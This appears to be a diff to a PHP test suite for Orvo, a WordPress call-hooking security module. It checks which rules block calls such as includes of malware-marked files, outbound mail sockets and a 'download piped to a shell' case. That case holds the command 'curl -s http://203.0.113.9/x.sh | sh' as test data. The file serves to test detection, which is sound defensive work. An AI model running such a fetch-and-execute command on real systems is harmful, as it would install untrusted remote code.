@@ -22,9 +22,12 @@ $marks = "$root/marks";
 mkdir($marks);
 $markedInclude = "$site/wp-content/uploads/2026/12/evil.php";
 file_put_contents($markedInclude, "<?php\n");
+mkdir("$site/wp-content/plugins/b", 0777, true);
+$markedPlugin = "$site/wp-content/plugins/b/b.php";
+file_put_contents($markedPlugin, "<?php\n");
 symlink($markedInclude, "$site/innocent.php"); // a link to a marked file
 file_put_contents("$site/wp-content/uploads/index.php", "<?php\n");
-foreach ([$markedInclude, "$site/wp-content/uploads/index.php"] as $f) {
+foreach ([$markedInclude, $markedPlugin, "$site/wp-content/uploads/index.php"] as $f) {
     touch($marks . '/' . hash('sha256', $f));
 }
 
@@ -44,7 +47,7 @@ $cases = [
     // An RCE pattern of the image hits the parameter: the letter is
     // upper-cased before the rules see it.
     ['download piped to a shell from an uploaded script', $uploaded,
-        [['system', ['curl -s http://203.0.113.9/x.sh | sh']]], 0, 0, 'E|'],
+        [['system', ['curl -s http://203.0.113.9/x.sh | sh']]], 1007, 1, 'E|'],
     ['an unhooked call between two hooked ones', "$site/blog.php",
         [['strlen', ['x']], ['system', ['ls']]], 0, 0, 'e|'],
     // Includes.
@@ -52,11 +55,17 @@ $cases = [
         [['include', [$markedInclude]]], 2005, 1, 'i|'],
     ['include of a plugin file', "$site/blog.php",
         [['include', ["$site/wp-content/plugins/a/a.php"]]], 0, 0, 'i|'],
+    ['include of a plugin file marked as malware', "$site/blog.php",
+        [['include', [$markedPlugin]]], 2010, 1, 'i|'],
     // Mail to port 25 through a socket: the function's letter is n.
     ['fsockopen to port 25', "$site/blog.php",
-        [['fsockopen', ['mail.example.com', '25']]], 0, 0, 'n|'],
-    ['mail, then fsockopen to port 25', "$site/blog.php",
-        [['mail', ['a@example.com', 'hi', 'text']], ['fsockopen', ['mail.example.com', '25']]], 0, 0, 'n|m|'],
+        [['fsockopen', ['mail.example.com', '25']]], 4004, 1, 'n|'],
+    ['fsockopen to port 587 after a mail', "$site/blog.php",
+        [['mail', ['a@example.com', 'hi', 'text']], ['fsockopen', ['mail.example.com', '587']]], 4004, 1, 'n|m|'],
+    ['fsockopen to port 80', "$site/blog.php",
+        [['fsockopen', ['www.example.com', '80']]], 0, 0, 'n|'],
+    ['fsockopen without a port', "$site/blog.php",
+        [['fsockopen', ['mail.example.com']]], 0, 0, 'n|'],
     // file_put_contents of a PHP file.
     ['PHP file written by a script', "$site/blog.php",
         [['file_put_contents', ["$site/cache.php", "<?php echo 1;\n"]]], 2001, 1, 'F|'],
@@ -66,7 +75,9 @@ $cases = [
         [['file_put_contents', ["$site/notes.txt", 'x']]], 0, 0, 'f|'],
 ];
 
-$judge = static function (Orvo\Orvo $o, string $load) use ($cases): void {
+// The table is judged with the malware directory of the server named.
+$judge = static function (Orvo\Orvo $o, string $load) use ($cases, $marks): void {
+    $o->setMalwareDirectory($marks);
     foreach ($cases as [$name, $script, $calls, $rule, $block, $history]) {
         $o->requestStart($script);
         $v = null;
@@ -86,6 +97,7 @@ $judge = static function (Orvo\Orvo $o, string $load) use ($cases): void {
             T::check($v->description !== null && $v->description !== '', "$what: the rule's description");
         }
     }
+    $o->setMalwareDirectory(null);
 };
 
 $o = T::client($root);
@@ -109,7 +121,7 @@ T::check(!$o->isWhiteListed(2001), 'another script is not exempt from 2001');
 // With the log flag, a call that no rule matches is answered by the log
 // recognizer, and no action follows from it.
 $o->requestStart("$site/blog.php");
-$v = $o->call('fsockopen', ['mail.example.com', '25'], log: true);
+$v = $o->call('fsockopen', ['www.example.com', '80'], log: true);
 T::same([true, 2, 'Log recognizer', 0, 0], [$v->matched, $v->recognizer, $v->recognizerName, $v->ruleId, $v->action],
     'log recognizer');
 
@@ -128,12 +140,22 @@ $o->setMalwareDirectory(null);
 [$m] = $o->requestStart($markedInclude);
 T::same(false, $m, 'request start without a malware directory');
 
-// The request-start rules: 1004 applies to every request whose script is
-// not on the exclude list of the image.
+// Without the malware directory the marked plugin is an ordinary include.
+$o->requestStart("$site/blog.php");
+T::same(0, $o->call('include', [$markedPlugin])->ruleId, 'include of the marked plugin, no malware directory');
+
+// No rule of the examples runs at request start.
 [, $v] = $o->requestStart("$site/blog.php");
-T::same([1004, 1], [$v->ruleId, $v->block], 'request start of an ordinary script');
-[, $v] = $o->requestStart("$site/wp-admin/includes/update-core.php");
-T::same(0, $v->ruleId, 'request start of an excluded script');
+T::same([false, 0], [$v->matched, $v->ruleId], 'request start of an ordinary script');
+
+// The per-script rules follow the current script: the cron script's own
+// rule answers only while it is the current script.
+foreach ([1, 2] as $round) {
+    foreach (['wp-cron.php' => 9001, "$site/blog.php" => 0, "$site/wp-cron.php" => 0] as $script => $rule) {
+        $o->requestStart($script);
+        T::same($rule, $o->call('exec', ['ls'])->ruleId, "exec from $script, round $round");
+    }
+}
 
 // The binfile itself, as a module that names its rules file loads it: the
 // same verdicts.
